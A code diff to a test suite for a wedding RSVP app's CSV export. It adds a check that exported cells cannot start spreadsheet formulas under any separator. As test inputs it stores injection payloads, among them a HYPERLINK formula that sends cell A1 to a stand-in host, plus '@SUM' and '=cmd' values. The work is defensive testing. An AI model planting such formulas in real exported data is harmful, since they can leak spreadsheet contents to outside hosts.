@@ -32,6 +32,29 @@ async function snapshot(t: TestServer) {
   return out;
 }
 
+/** The cells of a CSV text split at `separator`, honouring quotes at a cell's start. */
+function splitCells(csv: string, separator: string): string[] {
+  const cells: string[] = [];
+  for (const line of csv.split('\r\n')) {
+    let i = 0;
+    while (i <= line.length) {
+      let cell = '';
+      if (line[i] === '"') {
+        for (i++; i < line.length && !(line[i] === '"' && line[i + 1] !== '"'); i++) {
+          cell += line[i];
+          if (line[i] === '"') i++;
+        }
+        i++;
+      }
+      const end = line.indexOf(separator, i);
+      cell += line.slice(i, end < 0 ? line.length : end);
+      cells.push(cell);
+      i = end < 0 ? line.length + 1 : end + 1;
+    }
+  }
+  return cells;
+}
+
 async function cli(t: TestServer, args: string[]) {
   let out = '';
   const errs: string[] = [];
@@ -306,22 +329,38 @@ describe('the organisers’ command line', () => {
       registrationNo: 'GR 12',
     });
 
+    const esi = await idOf('GHI24680');
+    const attack = 'VW Golf;=HYPERLINK("http://x.example/?"&A1,"open")';
+    await gql(t.graphqlUrl, doc.CREATE_VEHICLE, {
+      invitationId: esi,
+      modelName: attack,
+      registrationNo: '@SUM(1)| -2+3,+1',
+    });
+
     const file = path.join(dir, 'answers.csv');
     expect((await cli(t, ['export', file])).code).toBe(0);
-    const rows = readFileSync(file, 'utf8').trimEnd().split('\r\n');
+    const csv = readFileSync(file, 'utf8');
+    const rows = csv.trimEnd().split('\r\n');
     expect(rows[0]).toBe(
-      'code,first_name,last_name,table,reply,prewedding,wedding,banquet,lunch,starter,main_dish,days_of_stay,transport,car_model,car_registration,bus,departure,passenger_no',
+      '"code","first_name","last_name","table","reply","prewedding","wedding","banquet","lunch","starter","main_dish","days_of_stay","transport","car_model","car_registration","bus","departure","passenger_no"',
     );
-    const byCode = Object.fromEntries(rows.slice(1).map((r) => [r.split(',')[0], r]));
+    const byCode = Object.fromEntries(rows.slice(1).map((r) => [r.split(',')[0].replace(/"/g, ''), r]));
     expect(Object.keys(byCode)).toHaveLength(5);
     expect(byCode.ABC12345).toBe(
-      'ABC12345,Ama,Owusu,Table 3,attending,Alone,Partner,Alone,no,Garden salad,,,bus,,,GR-1234-27,City Hotel Saturday 1:00 PM,1',
+      '"ABC12345","Ama","Owusu","Table 3","attending","Alone","Partner","Alone","no","Garden salad",,,"bus",,,"GR-1234-27","City Hotel Saturday 1:00 PM",1',
     );
     expect(byCode.DEF67890).toBe(
-      'DEF67890,Kofi,Mensah,Table 3,declined,,,,,,Jollof with chicken,,own car,"Kia, ""Rio""",GR 12,,,',
+      '"DEF67890","Kofi","Mensah","Table 3","declined",,,,,,"Jollof with chicken",,"own car","Kia, ""Rio""","GR 12",,,',
     );
-    expect(byCode.GHI24680).toBe('GHI24680,Esi,Quaye,,no reply,,,,,,,,,,,,,');
-    expect(byCode.CLI00001).toMatch(/^CLI00001,'=cmd,Test,/);
+    expect(byCode.GHI24680).toMatch(
+      /^"GHI24680","Esi","Quaye",,"no reply",,,,,,,,"own car","VW Golf;'=HYPERLINK\(""http:\/\/x.example\/\?""&A1,""open""\)","'@SUM\(1\)\| '-2\+3,'\+1",,,$/,
+    );
+    expect(byCode.CLI00001).toMatch(/^"CLI00001","'=cmd","Test",/);
+
+    // Split as a spreadsheet of any locale would: no cell starts a formula.
+    for (const separator of [',', ';', '\t', '|']) {
+      for (const cell of splitCells(csv, separator)) expect(cell).not.toMatch(/^[\s"]*[=+\-@]/);
+    }
   });
 
   it('runs as `npm run wedding` and refuses a missing file with one line', () => {
